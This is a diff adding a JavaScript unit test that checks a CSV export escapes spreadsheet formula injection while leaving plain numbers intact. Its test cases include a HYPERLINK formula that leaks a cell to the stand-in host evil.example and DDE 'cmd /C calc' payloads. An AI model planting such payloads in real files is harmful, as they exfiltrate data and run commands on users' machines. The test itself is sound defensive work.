@@ -76,6 +76,48 @@ describe('CSV of the history', () => {
     ]);
   });
 
+  // A spreadsheet runs a cell that starts with = + - @, a tab or CR; plain numbers stay numbers.
+  it.each([
+    ['-5', '-5'],
+    ['+3', '+3'],
+    ['-1.5e-7', '-1.5e-7'],
+    ['-1.234567890e+11', '-1.234567890e+11'],
+    ['+.5', '+.5'],
+    ['-5.', '-5.'],
+    ['12+3', '12+3'],
+    ['−5', '−5'],
+    ['=1+1', "'=1+1"],
+    [
+      '=HYPERLINK("http://evil.example/?"&A1,"click")',
+      `"'=HYPERLINK(""http://evil.example/?""&A1,""click"")"`,
+    ],
+    ["@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"],
+    ["-1+cmd|' /C calc'!A0", "'-1+cmd|' /C calc'!A0"],
+    ['-5+3', "'-5+3"],
+    ['+', "'+"],
+    ['-', "'-"],
+    ['-.', "'-."],
+    ['-1.2.3', "'-1.2.3"],
+    ['-5e', "'-5e"],
+    ['-5e+', "'-5e+"],
+    ['-5e3e4', "'-5e3e4"],
+    ['-5 ', "'-5 "],
+    ['+-5', "'+-5"],
+    ['\tx', "'\tx"],
+    ['\r1', `"'\r1"`],
+    ['a=1', 'a=1'],
+  ])('the cell %j is written as %j, in the export and the header alike', (text, field) => {
+    process.env.TZ = 'UTC';
+    store([
+      [text, '1', 0],
+      ['1', text, 1],
+    ]);
+    const at = 'Thu Jan 01 1970 00:00:00 GMT+0000';
+    const [, second, first] = csv(['C', 'R', 'D']).split('\n');
+    expect([first, second]).toEqual([`${field},1,${at}`, `1,${field},${at}`]);
+    expect(csvField(text)).toBe(field);
+  });
+
   it('orders entries of the same millisecond newest written first', () => {
     store([
       ['1', '1', 5000],
